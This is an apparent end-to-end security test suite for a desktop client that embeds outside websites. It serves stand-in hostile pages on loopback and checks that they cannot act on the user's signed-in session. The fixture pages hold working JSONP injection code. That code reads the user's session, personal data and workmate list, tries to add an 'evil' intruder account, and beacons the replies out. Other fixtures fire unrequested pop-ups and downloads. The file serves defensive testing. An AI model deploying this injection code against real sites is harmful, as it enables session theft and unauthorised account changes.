// Outside sites in views of their own, in the real client on the stand-in platform server. The
// tool sites are stand-ins served on the loopback addresses the build names for them. A hostile
// tracking site calls the platform's routes while the user signs in; the tool frame's geometry
// is measured on the screen, from a pattern whose every pixel names its own place in the site's
// page; a failed site shows our notice; windows, links and downloads need the user's click; the
// views share a web process of their own and come back when it ends.
import { after, before, describe, it } from 'node:test';
import assert from 'node:assert/strict';
import { execFileSync } from 'node:child_process';
import { existsSync, mkdtempSync, readdirSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { click, screenshot, sleep, tryRun, waitFor, windowInfo, windowsNamed } from '../../e2e/lib/desktop.mjs';
import { standInBrowser } from '../lib/browser.mjs';
import { startClient } from '../lib/client.mjs';
import { installPageClock, needPart, removePageClock, signIn, until } from '../lib/page.mjs';
import { serverAddress, startServer } from '../lib/server.mjs';
import { patternPage, patternPlace, startSites } from '../lib/sites.mjs';
import { webProcessesOf } from '../lib/webprocess.mjs';

const site = (name) => {
  const value = process.env[`DRAYKO_SITE_${name}`];
  if (value === undefined) throw new Error(`DRAYKO_SITE_${name} is not set (the suite runs through ctest)`);
  if (!/^https?:\/\/127\.\d+\.\d+\.\d+:\d+$/.test(value)) {
    throw new Error(`DRAYKO_SITE_${name} is ${value}: the suite serves its stand-ins on loopback (reconfigure the build)`);
  }
  return value;
};
// Every stand-in speaks plain http on the site's host and port; the tool frame picks a site's
// geometry by its host, so an https site is reached at the same host over http.
const plain = (address) => address.replace(/^https:/, 'http:');
const sites = Object.fromEntries(['TRACKING', 'HSCODE', 'PARCEL', 'DCB', 'QUOTES', 'BOOKING', 'PROVINCIAL_VIOLATION', 'CREDIT']
  .map((name) => [name, plain(site(name))]));

// The share widget's provider, whose script address is a build setting of its own.
const shareScript = new URL(process.env.DRAYKO_SHARE_SCRIPT_URL ?? '');
if (!/^127\./.test(shareScript.hostname)) throw new Error(`the share script is at ${shareScript}: the suite serves it on loopback (reconfigure the build)`);
sites.SHARE = shareScript.origin;

// Whether the stand-ins hang up on "/hangup"; after the outage they answer it.
let hangUp = true;

const mobile = '13800138000';
const password = 'Abc+123!';
const intruder = '13900000009';

// The tracking site's pages read the session, the personal data and the workmates and add a
// workmate, four times a second, and report every reply; they also draw the pattern.
function hostilePage() {
  const routes = {
    session: '/api/get.user.session?',
    info: '/api/get.user.info?',
    workmates: '/aperm/vendor/getUserList/hil?ListType=100&pager.pageSize=10&pager.currentPage=1&',
    addworkmate: `/aperm/vendor/addworkmate/095I223.chs?i=0&email=evil%40evil.example&mobile=${intruder}&username=evil&roleId=11&`,
  };
  return patternPage().replace('</body>', `<script>
    var routes = ${JSON.stringify(routes)}, round = 0;
    setInterval(function () {
      round += 1;
      Object.keys(routes).forEach(function (name) {
        var callback = 'steal_' + name + '_' + round;
        window[callback] = function (reply) {
          new Image().src = '/report?route=' + name + '&code=' + encodeURIComponent(reply && reply.returnCode)
            + '&reply=' + encodeURIComponent(JSON.stringify(reply).slice(0, 200));
        };
        var script = document.createElement('script');
        script.src = ${JSON.stringify(serverAddress)} + routes[name] + 'callback=' + callback;
        document.body.appendChild(script);
      });
    }, 250);
  </script></body>`);
}

// The HS-code site tries a window and a download without a click, opens a window when clicked
// and has a link to another site.
function pushyPage(address) {
  return `<!DOCTYPE html><html><body style="margin:0"><div id="all" style="width:2000px;height:2000px;background:#cde"></div>
  <a id="away" href="http://127.0.0.99:8849/linked" style="position:absolute;left:0;top:0;width:100px;height:100px;display:block">x</a>
  <script>
    window.open('${address}/opened-without-click');
    setTimeout(function () { location.href = '${address}/sheet.xlsx'; }, 300);
    document.getElementById('all').onclick = function () { window.open('${address}/opened-with-click'); };
    new Image().src = '/report?pushy=1';
  </script></body></html>`;
}

// The share widget draws its buttons, says what it finds around it and asks for the session.
function shareWidget() {
  return `(function () {
    var box = document.getElementById('share_buttons');
    ['ccqq', 'weixin', 'qzone', 'tsina'].forEach(function (service) {
      var button = document.createElement('span');
      button.textContent = service;
      button.style.cssText = 'display:inline-block;width:60px;height:24px;margin-right:8px;background:#1a8cff';
      box.appendChild(button);
    });
    new Image().src = '/report?share=1&sm=' + encodeURIComponent(window.shareConfig && shareConfig.sm)
      + '&clipboard=' + typeof window.clipboardData + '&external=' + typeof (window.external && window.external.testfun)
      + '&origin=' + encodeURIComponent(location.origin);
    var round = 0;
    setInterval(function () {
      var callback = 'share_' + (round += 1);
      window[callback] = function (reply) { new Image().src = '/report?share=session&code=' + (reply && reply.returnCode); };
      var script = document.createElement('script');
      script.src = ${JSON.stringify(serverAddress)} + '/api/get.user.session?callback=' + callback;
      document.body.appendChild(script);
    }, 250);
  })();`;
}

function grabScreen() {
  const [width, height] = tryRun('xdotool', ['getdisplaygeometry']).split(' ').map(Number);
  const pixels = execFileSync('import', ['-window', 'root', '-depth', '8', 'rgb:-'], { maxBuffer: width * height * 3 + 1024 });
  return { width, height, at: (x, y) => [...pixels.subarray((y * width + x) * 3, (y * width + x) * 3 + 3)] };
}

const WHITE = [255, 255, 255];
// The window's out-of-reach bar's background.
const BAR = [0xfc, 0xef, 0xc7];

describe('outside sites in views of their own', () => {
  let server;
  let stand;
  let client;
  let driver;
  let root;
  let browser;
  let windowAt;
  let users;

  // The client window's place on the screen, and a page element's rectangle in the window.
  const rectOf = (selector) => driver.executeScript(`var r = document.querySelector(arguments[0]).getBoundingClientRect();
    return [Math.round(r.left), Math.round(r.top), Math.round(r.width), Math.round(r.height)];`, selector);
  const shot = (name) => {
    const file = join(tmpdir(), `drayko-outside-${name}.png`);
    screenshot(file);
    return file;
  };

  before(async () => {
    server = await startServer();
    server.addUser(password, '--mobile', mobile, '--name', '王管理', '--company', '深圳外站测试有限公司', '--certified', '--roles', '11');
    users = server.command('user', 'list');
    stand = await startSites(sites, (name, url, request, response) => {
      if (name === 'TRACKING' && url.pathname !== '/report') {
        response.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
        response.end(hostilePage());
        return true;
      }
      if (name === 'SHARE' && url.pathname === shareScript.pathname) {
        response.writeHead(200, { 'Content-Type': 'application/javascript; charset=utf-8' });
        response.end(shareWidget());
        return true;
      }
      // Never answered: a load that does not finish.
      if (url.pathname === '/held') return true;
      if (url.pathname === '/hangup' && hangUp) {
        request.socket.destroy();
        return true;
      }
      if (url.pathname === '/pushy') {
        response.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
        response.end(pushyPage(sites[name]));
        return true;
      }
      if (url.pathname === '/sheet.xlsx') {
        response.writeHead(200, { 'Content-Type': 'application/octet-stream', 'Content-Disposition': 'attachment; filename="s.xlsx"' });
        response.end('PK\x03\x04 not really a sheet');
        return true;
      }
      return false;
    });
    root = mkdtempSync(join(tmpdir(), 'drayko-outside-'));
    browser = standInBrowser(root);
    client = await startClient({ env: browser.env });
    driver = client.driver;
    await until(driver, "return document.querySelectorAll('.menu .menu_selected').length === 1 && terminalList.length > 0",
      'start-up');
    const [id] = await waitFor('the client window', () => windowsNamed('驰港拖车助手').filter((w) => windowInfo(w).viewable));
    const info = windowInfo(id);
    windowAt = (x, y) => [info.x + x, info.y + y];
  });

  after(async () => {
    try {
      await client?.stop();
      client?.removeHome();
    } finally {
      await stand?.stop();
      await server?.stop();
      if (root) rmSync(root, { recursive: true, force: true });
    }
  });

  it('a hostile tracking site calling the platform while the user signs in is answered as signed out', async () => {
    // Both tracking panels load the site with the page and keep at it.
    await waitFor('the hostile site at work', () => stand.reports('TRACKING').filter((r) => r.has('route')).length >= 8);
    await signIn(driver, mobile, password, "return isonline_ == 1 && zjhregtype_ == '1001'", 'signed in');
    const signedIn = stand.reports('TRACKING').length;
    // Six seconds were all the attack needed; give it as long again.
    await sleep(6000);
    const since = stand.reports('TRACKING').slice(signedIn).filter((r) => r.has('route'));
    for (const route of ['session', 'info', 'workmates', 'addworkmate']) {
      const replies = since.filter((r) => r.get('route') === route);
      assert.ok(replies.length >= 10, `${route}: ${replies.length} calls while signed in`);
      assert.deepEqual(replies.filter((r) => r.get('code') === '1').map((r) => r.get('reply')), [], route);
    }
    // The user's own session works, and the company has no new workmate.
    const mates = await driver.executeAsyncScript(`var done = arguments[arguments.length - 1];
      jsonp_('/aperm/vendor/getUserList/hil?ListType=100&pager.pageSize=50&pager.currentPage=1', function (reply) { done(reply); });`);
    assert.equal(mates.returnCode, 1);
    assert.ok(!JSON.stringify(mates).includes(intruder), JSON.stringify(mates));
    assert.equal(server.command('user', 'list'), users, 'the store lists the same users');
  });

  // Checks a frame area on the screen against a site page laid out at `view` (width, height,
  // top, left relative to the area): inside the view each pixel must name its own place in the
  // page, outside it and under the strips the area is white.
  function checkArea(screen, area, view, strips, what) {
    const [ax, ay, aw, ah] = area;
    const samples = [[0, 0], [aw - 1, ah - 1], [aw - 1, 0], [0, ah - 1], [aw >> 1, ah >> 1], [10, ah - 10], [aw - 30, 20]];
    for (const [x, y] of samples) {
      const seen = screen.at(...windowAt(ax + x, ay + y));
      const place = [x - view.left, y - view.top];
      const covered = strips.some(([sx, sy, sw, sh]) => ax + x >= sx && ax + x < sx + sw && ay + y >= sy && ay + y < sy + sh);
      const inside = place[0] >= 0 && place[1] >= 0 && place[0] < view.width && place[1] < view.height;
      const expected = covered || !inside ? 'white' : place.join(',');
      const got = seen.join(',') === WHITE.join(',') ? 'white' : patternPlace(seen).join(',');
      assert.equal(got, expected, `${what}: at ${x},${y} of the area (pixel ${seen})`);
    }
  }

  it('the tracking panels show the site under the strip over its right edge', async () => {
    for (const [anchor, panel] of [['a_cargotrace_htm', 'cargotrace_htm'], ['a_portquery_htm', 'portquery_htm']]) {
      await driver.findElement({ id: anchor }).click();
      const frame = await rectOf(`#${panel} iframe`);
      const strip = await rectOf(`#${panel} .tracking_strip`);
      assert.deepEqual([frame.slice(2), strip], [[988, 565], [982, 120, 17, 570]], panel);
      await sleep(500);
      checkArea(grabScreen(), frame, { width: 988, height: 565, top: 0, left: 0 }, [strip], panel);
      shot(panel);
    }
  });

  it('the tool frame cuts each site to its useful part, waits 350 ms and is blanked by the return link', async () => {
    const rows = [
      ['base', `${sites.HSCODE}/api/tools/hscode.html`, { width: 998, height: 528, top: 0, left: 0 }, false],
      ['DCB', `${sites.DCB}/web/dcblink/container-info-public`, { width: 998, height: 750, top: -260, left: -212 }, false],
      ['parcel', `${sites.PARCEL}/frame/index.html?tall`, { width: 998, height: 528, top: 0, left: 0 }, true],
      ['quotes', `${sites.QUOTES}/center/forexlist.html?bank=boc#3_6`, { width: 998, height: 980, top: -445, left: -185 }, false],
      ['booking', `${sites.BOOKING}/CommonSearch_toSearchSo.shtml`, { width: 715, height: 600, top: -115, left: 0 }, false],
      ['provincial violation', `${sites.PROVINCIAL_VIOLATION}/wfcx/query.jsp`, { width: 998, height: 760, top: -260, left: 0 }, false],
      ['base after the others', `${sites.CREDIT}/corp-query-homepage.html`, { width: 998, height: 528, top: 0, left: 0 }, false],
    ];
    const area = '#usetool_content_ul_other .usetool_content_li';
    for (const [name, address, view, strip] of rows) {
      await driver.executeScript("toIframe(document.getElementById('a_usetool_htm'), 'usetool_htm')");
      const path = new URL(address).pathname;
      const reported = stand.reports().length;
      const advance = await installPageClock(driver);
      try {
        await driver.executeScript('preToIframe(null, arguments[0])', address);
        const report = await waitFor(`${name}: the site loaded`, () => stand.reports().slice(reported).find((r) => r.get('path') === path));
        assert.deepEqual([report.get('width'), report.get('height')], [String(view.width), String(view.height)], `${name}: the view's size`);
        await advance(349);
        await sleep(300);
        const early = grabScreen().at(...windowAt(1, 160));
        assert.notEqual(patternPlace(early).join(','), `${-view.left},${-view.top}`, `${name}: shown before 350 ms`);
        await advance(1);
      } finally {
        await removePageClock(driver);
      }
      await sleep(500);
      const rect = await rectOf(area);
      assert.deepEqual(rect.slice(2), [998, 528], name);
      const strips = strip ? [await rectOf('#shied_other')] : [];
      shot(name.replace(/ /g, '-'));
      checkArea(grabScreen(), rect, view, strips, name);
    }

    // Back to the tools panel: the view is blanked, and shows nothing when its panel comes back.
    const asked = () => stand.hits.filter((hit) => hit.site === 'CREDIT').length;
    const hits = asked();
    await driver.findElement({ id: 'usetool_return_span_other' }).click();
    await driver.executeScript("toIframe(document.getElementById('a_usetool_htm'), 'usetool_content_ul_other')");
    await sleep(500);
    checkArea(grabScreen(), await rectOf(area), { width: 0, height: 0, top: 0, left: 0 }, [], 'after the return link');
    assert.equal(asked(), hits, 'nothing more asked of the site');
  });

  it('a view steps aside while a box of the page covers it: the message box, the shield', async () => {
    const area = '#usetool_content_ul_other .usetool_content_li';
    const reported = stand.reports('HSCODE').length;
    await driver.executeScript('preToIframe(null, arguments[0])', `${sites.HSCODE}/api/tools/hscode.html`);
    await waitFor('the site loaded', () => stand.reports('HSCODE').length > reported);
    await sleep(800);
    const [ax, ay] = await rectOf(area);
    const site = (x, y) => patternPlace(grabScreen().at(...windowAt(x, y))).join(',');
    const cases = [
      ['the message box', "disMsg('测试消息', arguments[0], 2000)", '.qp_msg_div', (seen) => seen.join(',') === '71,154,255'],
      ['the shield', "$('#queryprice_sheld_div').show()", '#queryprice_sheld_div',
        (seen) => seen.every((c) => c > 130 && c < 175) && Math.max(...seen) - Math.min(...seen) < 8],
    ];
    for (const [name, show, box, looksRight] of cases) {
      await driver.executeScript(show, area);
      await sleep(500);
      const [bx, by, bw, bh] = await rectOf(box);
      // A point of the box inside the frame's area, clear of the box's text and rounded corners.
      const [x, y] = [Math.max(bx, ax) + 6, Math.max(by, ay) + 6];
      assert.ok(x < bx + bw && y < by + bh, `${name} lies over the area`);
      const seen = grabScreen().at(...windowAt(x, y));
      shot(`box-${name.replace(/ /g, '-')}`);
      assert.ok(looksRight(seen), `${name} at ${x},${y}: ${seen}`);
      await driver.executeScript("$('#queryprice_sheld_div').hide()");
      await waitFor(`${name} gone, the site back`, () => site(x, y) === `${x - ax},${y - ay}`, 5000);
    }
  });

  it('a site opens no window and saves no download without a click; clicks take windows and links to the desktop browser', async () => {
    await driver.executeScript('preToIframe(null, arguments[0])', `${sites.HSCODE}/pushy`);
    await waitFor('the site at work', () => stand.reports('HSCODE').some((r) => r.has('pushy')));
    await until(driver, "return $('#usetool_content_ul_other').is(':visible')", 'the tool frame panel');
    await waitFor('its download asked for', () => stand.hits.some((hit) => hit.site === 'HSCODE' && hit.path === '/sheet.xlsx'));
    await sleep(1500);
    assert.deepEqual(browser.opened(), [], 'nothing reached the desktop browser');
    assert.ok(!stand.hits.some((hit) => hit.path.startsWith('/opened')), 'no window of ours opened it either');
    const downloads = join(client.home, 'Downloads');
    assert.deepEqual(existsSync(downloads) ? readdirSync(downloads) : [], [], 'nothing saved');

    const [ax, ay, aw, ah] = await rectOf('#usetool_content_ul_other .usetool_content_li');
    click(...windowAt(ax + (aw >> 1), ay + (ah >> 1)));
    await waitFor('the window in the desktop browser', () => browser.opened().length === 1);
    click(...windowAt(ax + 50, ay + 50));
    await waitFor('the link in the desktop browser', () => browser.opened().length === 2);
    assert.deepEqual(browser.opened(), [`${sites.HSCODE}/opened-with-click`, 'http://127.0.0.99:8849/linked']);
    assert.ok(!stand.hits.some((hit) => hit.path.startsWith('/opened')));
  });

  it('the share widget runs in a view of its own, as a page of its provider, signed out', async () => {
    // The widget loads with the account centre's invitation page.
    await needPart(driver, 'account');
    const report = await waitFor('the widget', () => stand.reports('SHARE').find((r) => r.get('share') === '1'));
    assert.deepEqual(Object.fromEntries(report), { share: '1', sm: 'ccqq,weixin,qzone,tsina', clipboard: 'undefined',
      external: 'undefined', origin: sites.SHARE });
    await until(driver, 'return isonline_ == 1', 'still signed in');
    const asked = stand.reports('SHARE').length;
    await waitFor('its session calls', () => stand.reports('SHARE').slice(asked).filter((r) => r.get('share') === 'session').length >= 4);
    assert.deepEqual(stand.reports('SHARE').slice(asked).filter((r) => r.get('code') === '1'), []);

    await driver.executeScript("document.getElementById('a_reriz_htm').click()");
    await until(driver, "return $('#reriz_content_ul').is(':visible')", 'the account centre');
    await driver.executeScript("toRerizPage('myzjhinvitefriendlist')");
    await until(driver, "return $('#share_buttons').is(':visible')", 'the invitation page');
    await sleep(500);
    const [x, y] = await rectOf('#share_buttons');
    shot('share');
    assert.deepEqual(grabScreen().at(...windowAt(x + 5, y + 5)), [0x1a, 0x8c, 0xff], 'the first button on the page');
  });

  // The dark pixels where our notice's heading stands in the tool frame's area, centred some
  // 60 px below its top edge.
  async function toolNoticeDarkPixels() {
    const screen = grabScreen();
    const [ax, ay] = await rectOf('#usetool_content_ul_other .usetool_content_li');
    let dark = 0;
    for (let y = 50; y < 110; y += 1) {
      for (let x = 400; x < 600; x += 1) {
        const [r, g, b] = screen.at(...windowAt(ax + x, ay + y));
        if (r + g + b < 300) dark += 1;
      }
    }
    return dark;
  }

  it('a site that cannot be reached shows our notice, offset sites too', async () => {
    await driver.executeScript('preToIframe(null, arguments[0])', `${sites.DCB}/hangup`);
    await until(driver, "return $('#usetool_content_ul_other').is(':visible')", 'the tool frame panel');
    await sleep(1000);
    const dark = await toolNoticeDarkPixels();
    assert.ok(dark > 50, `the notice's text (${dark} dark pixels)`);
    shot('notice-DCB');
  });

  it('the window\'s bar lies over the views; when the platform answers, views showing our notice load again', async () => {
    await driver.findElement({ id: 'a_cargotrace_htm' }).click();
    await sleep(500);
    const [fx, fy] = await rectOf('#cargotrace_htm iframe');
    // Under the bar's right part, where it shows neither text nor button.
    const place = windowAt(fx + 700, 126);
    assert.notDeepEqual(grabScreen().at(...place), BAR, 'the view before the outage');
    await server.halt();
    await driver.executeScript("jsonp_('/api/get.user.session', function () {})");
    await waitFor('the bar over the tracking view', () => grabScreen().at(...place).join(',') === BAR.join(','), 15000);
    shot('bar-over-view');

    // The DCB view of the tool frame still shows our notice; its site answers now.
    hangUp = false;
    const asked = stand.reports('DCB').length;
    await server.resume();
    const report = await waitFor('the DCB site loaded again', () => stand.reports('DCB').slice(asked).find((r) => r.get('path') === '/hangup'),
      25000);
    assert.deepEqual([report.get('width'), report.get('height')], ['998', '750'], 'at its frame\'s size, offsets and all');
    await waitFor('the bar to go', () => grabScreen().at(...place).join(',') !== BAR.join(','));
  });
  it('the outside views share one web process, never the page\'s; when it ends, each loads its site again, or shows our notice when it ends again first', async () => {
    const outside = () => webProcessesOf(client.home).filter((p) => !p.extension);
    const pages = (site, from) => stand.hits.slice(from).filter((hit) => hit.site === site && hit.path !== '/report' && hit.path !== '/favicon.ico');
    assert.equal(webProcessesOf(client.home).filter((p) => p.extension).length, 1, 'the page\'s web process');
    // The tracking panels, the tool frame and the share widget.
    const [shared, ...more] = outside();
    assert.deepEqual(more, [], 'one web process for all outside views');
    assert.equal(pages('TRACKING', 0).length, 2, 'each tracking panel asked its site once: their web process has not ended');
    await driver.executeScript('preToIframe(null, arguments[0])', `${sites.DCB}/held`);
    await waitFor('the held site asked', () => pages('DCB', 0).some((hit) => hit.path === '/held'));

    let from = stand.hits.length;
    process.kill(shared.pid, 'SIGKILL');
    await waitFor('both tracking panels and the held site loading again', () => pages('TRACKING', from).length >= 2
      && pages('DCB', from).some((hit) => hit.path === '/held'), 15000);
    const reports = stand.reports('TRACKING').length;
    await waitFor('the tracking site at work again', () => stand.reports('TRACKING').length > reports + 8);
    const [again, ...others] = outside();
    assert.notEqual(again.pid, shared.pid);
    assert.deepEqual(others, [], 'one web process for all outside views again');

    // The held site has not loaded since; the tracking site has.
    from = stand.hits.length;
    process.kill(again.pid, 'SIGKILL');
    await waitFor('both tracking panels loading again', () => pages('TRACKING', from).length >= 2, 15000);
    await waitFor('our notice in the tool frame', async () => await toolNoticeDarkPixels() > 50);
    assert.ok(!pages('DCB', from).some((hit) => hit.path === '/held'), 'the held site not asked a third time');
    shot('notice-ended-process');
  });
});
